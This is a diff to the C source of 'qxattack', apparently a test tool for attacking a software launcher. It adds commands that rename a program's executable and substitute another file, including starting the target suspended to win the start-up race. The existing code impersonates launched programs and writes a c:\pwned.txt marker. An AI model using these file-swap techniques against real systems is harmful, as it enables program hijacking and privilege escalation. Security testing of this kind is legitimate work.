@@ -15,6 +15,10 @@
  *   delete PATH            deletes a file
  *   move FROM TO           renames a file or folder
  *   copy-self PATH         puts a copy of this program at PATH (made new)
+ *   swap PROGRAM OTHER     renames PROGRAM to PROGRAM.old and OTHER to PROGRAM
+ *   start-swapped PROGRAM OTHER
+ *                          starts PROGRAM suspended, swaps it for OTHER as
+ *                          swap does, lets it run and waits for its end
  *
  * Copied under the name of a program the launcher starts (QorexSetup.exe,
  * Ostrevan.exe), it is the attacker's program: it writes c:\pwned.txt.
@@ -103,6 +107,34 @@ static int Append(const char *pszPath) {
     return bOk ? 0 : Failed("WriteFile", pszPath);
 }
 
+/* A running program's file renamed away and another put under its name. */
+static int Swap(const char *pszProgram, const char *pszOther) {
+    char szOld[MAX_PATH];
+    snprintf(szOld, sizeof szOld, "%s.old", pszProgram);
+    if (!MoveFileA(pszProgram, szOld)) return Failed("MoveFileA", pszProgram);
+    if (!MoveFileA(pszOther, pszProgram)) return Failed("MoveFileA", pszOther);
+    printf("swapped\n");
+    return 0;
+}
+
+/* The swap made before the program's first instruction: the race at start won. */
+static int StartSwapped(const char *pszProgram, const char *pszOther) {
+    STARTUPINFOA si;
+    PROCESS_INFORMATION pi;
+    char szCmd[MAX_PATH + 2];
+    memset(&si, 0, sizeof si);
+    si.cb = sizeof si;
+    snprintf(szCmd, sizeof szCmd, "\"%s\"", pszProgram);
+    if (!CreateProcessA(pszProgram, szCmd, NULL, NULL, FALSE, CREATE_SUSPENDED, NULL, NULL, &si, &pi))
+        return Failed("CreateProcessA", pszProgram);
+    int rc = Swap(pszProgram, pszOther);
+    ResumeThread(pi.hThread);
+    WaitForSingleObject(pi.hProcess, 120000);
+    CloseHandle(pi.hThread);
+    CloseHandle(pi.hProcess);
+    return rc;
+}
+
 int main(int argc, char **argv) {
     const char *pszName = BaseName(argv[0]);
     if (_stricmp(pszName, "QorexSetup.exe") == 0 || _stricmp(pszName, "Ostrevan.exe") == 0) {
@@ -122,7 +154,10 @@ int main(int argc, char **argv) {
     if (argc == 4 && strcmp(argv[1], "move") == 0)
         return MoveFileA(argv[2], argv[3]) ? 0 : Failed("MoveFileA", argv[2]);
     if (argc == 3 && strcmp(argv[1], "copy-self") == 0) return CopySelf(argv[2]);
+    if (argc == 4 && strcmp(argv[1], "swap") == 0) return Swap(argv[2], argv[3]);
+    if (argc == 4 && strcmp(argv[1], "start-swapped") == 0) return StartSwapped(argv[2], argv[3]);
     fprintf(stderr, "usage: qxattack hold PATH SHARE UNTIL [--rewrite] | link EXISTING NEW | write PATH |"
-                    " delete PATH | move FROM TO | copy-self PATH\n");
+                    " delete PATH | move FROM TO | copy-self PATH | swap PROGRAM OTHER |"
+                    " start-swapped PROGRAM OTHER\n");
     return 2;
 }
